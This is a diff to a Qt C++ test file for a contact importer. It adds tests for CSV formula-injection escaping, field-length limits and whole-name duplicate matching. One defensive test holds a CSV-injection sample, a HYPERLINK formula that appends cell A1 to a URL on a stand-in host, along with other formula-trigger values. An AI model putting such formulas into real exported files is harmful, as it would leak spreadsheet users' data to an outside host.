@@ -76,10 +76,12 @@ private slots:
     void csvQuirks();
     void csvWrittenByPython_data();
     void csvWrittenByPython();
+    void csvCellsAreNeverFormulas();
     void badCsvFiles_data();
     void badCsvFiles();
     void duplicatesAndRules();
     void recordsTheFileHoldsTwice();
+    void personsMatchByTheWholeName();
     void numberKeysFindTheSameLine_data();
     void numberKeysFindTheSameLine();
     void mappingGuessedAndRemembered();
@@ -361,6 +363,37 @@ void ContactReadTest::csvWrittenByPython()
     QCOMPARE(lists::ReadCsv(lists::WriteCsv(rows)).rows, rows);
 }
 
+void ContactReadTest::csvCellsAreNeverFormulas()
+{
+    const Table rows = {{"E-MAIL", "CEP TEL-1", "NOT"},
+                        {"=HYPERLINK(\"http://x.example/?\"&A1;\"tıkla\")", "+90 532 111 22 33", "-1+2"},
+                        {"@SUM(A1:A3)", "\tsekme", "\r\nsatır"},
+                        {"'=zaten tırnaklı", "'düz", "a=b"},
+                        {"''+iki", "", "="},
+                        {"'", "''", "'a"}};
+    QTemporaryDir dir;
+    const QString path = dir.filePath("liste.csv");
+    QFile out(path);
+    QVERIFY(out.open(QIODevice::WriteOnly));
+    out.write(lists::WriteCsv(rows));
+    out.close();
+    // What a spreadsheet would find in each cell: nothing that starts a formula.
+    const QJsonArray read = QJsonDocument::fromJson(runPython({"csv", path}, {})).object().value("rows").toArray();
+    QCOMPARE(read.size(), rows.size());
+    for (int r = 0; r < rows.size(); ++r) {
+        for (int c = 0; c < rows[r].size(); ++c) {
+            const QString cell = read[r].toArray()[c].toString();
+            QVERIFY2(cell.isEmpty() || !QString("=+-@\t\r").contains(cell.front()), qPrintable(cell));
+            const QString text = QString(rows[r][c]).remove(QRegularExpression("^'*"));
+            const bool guarded = !text.isEmpty() && QString("=+-@\t\r").contains(text.front());
+            QCOMPARE(cell, guarded ? "'" + rows[r][c] : cell);
+        }
+    }
+    QCOMPARE(read[3].toArray()[1].toString(), QString("'düz"));
+    // Our own reader gives every text back as it was.
+    QCOMPARE(lists::ReadCsv(fileContent(path)).rows, rows);
+}
+
 void ContactReadTest::badCsvFiles_data()
 {
     QTest::addColumn<QByteArray>("file");
@@ -373,6 +406,15 @@ void ContactReadTest::badCsvFiles_data()
     QTest::newRow("binary") << QByteArray("\x89PNG\r\n\x1a\n\x00\x00\x00\rIHDR", 16)
                             << "DOSYA METİN DEĞİL; BİR VCARD YA DA CSV DOSYASI SEÇİN.";
     QTest::newRow("empty") << QByteArray("\r\n\r\n") << "CSV DOSYASINDA BAŞLIK SATIRI YOK.";
+    const QByteArray longField(lists::kMaxCsvField + 1, 'x');
+    const QString tooLong = QString("CSV DOSYASININ 2. SATIRINDA %1 KARAKTERDEN UZUN BİR ALAN VAR; DOSYA OKUNMADI.")
+                                .arg(lists::kMaxCsvField);
+    QTest::newRow("a field past the limit") << "AD,TEL\r\n" + longField + ",1\r\n" << tooLong;
+    QTest::newRow("a quoted field past the limit") << "AD,TEL\r\n\"" + longField + "\",1\r\n" << tooLong;
+    QTest::newRow("a field past the limit, in pieces")
+        << "AD,TEL\r\n\"" + QByteArray(lists::kMaxCsvField / 2, 'x') + "\"\"" + QByteArray(lists::kMaxCsvField / 2, 'y')
+               + "\",1\r\n"
+        << tooLong;
 }
 
 void ContactReadTest::badCsvFiles()
@@ -466,6 +508,41 @@ void ContactReadTest::recordsTheFileHoldsTwice()
     QCOMPARE(states, (QVector<S> {S::New, S::New, S::Duplicate, S::Duplicate, S::Duplicate}));
     QCOMPARE(earlier, (QVector<int> {-1, -1, 0, 1, -1}));
     QCOMPARE(existingIndex, (QVector<int> {-1, -1, -1, -1, 0}));
+}
+
+void ContactReadTest::personsMatchByTheWholeName()
+{
+    // A person is the first name and the surname together: one of them alike is another person.
+    const std::vector<lists::ExistingRecord> existing
+        = {{3, fields({{Kategori, "GENEL"}, {FirmaAdi, "AHMET"}, {Ilgili1, "YILMAZ"}})}};
+    std::vector<lists::ImportCandidate> incoming;
+    auto add = [&](const QString& first, const QString& last) {
+        incoming.push_back({fields({{Kategori, "GENEL"}, {FirmaAdi, first}, {Ilgili1, last}}),
+                            {},
+                            QString("%1. KART").arg(incoming.size() + 1)});
+    };
+    add("Ahmet", "Kaya");    // the same first name only
+    add("Mehmet", "Yılmaz"); // the same surname only
+    add("ahmet", "yılmaz");  // the person of the directory
+    add("Mehmet", "Öz");
+    add("Mehmet", "Ak"); // the same first name as the card before
+    add("MEHMET", "ÖZ"); // the card before that again
+    lists::ImportRules rules;
+    rules.kind = DirectoryKind::Persons;
+    rules.storedForm = upper;
+    rules.categories = {"GENEL"};
+    const lists::ImportPlan plan = lists::PlanImport(incoming, existing, rules);
+    using S = lists::ImportState;
+    QVector<S> states;
+    QVector<int> earlier, existingIndex;
+    for (const lists::ImportItem& i : plan.items) {
+        states << i.state;
+        earlier << i.earlier;
+        existingIndex << i.existing;
+    }
+    QCOMPARE(states, (QVector<S> {S::New, S::New, S::Duplicate, S::New, S::New, S::Duplicate}));
+    QCOMPARE(existingIndex, (QVector<int> {-1, -1, 0, -1, -1, -1}));
+    QCOMPARE(earlier, (QVector<int> {-1, -1, -1, -1, -1, 3}));
 }
 
 void ContactReadTest::numberKeysFindTheSameLine_data()
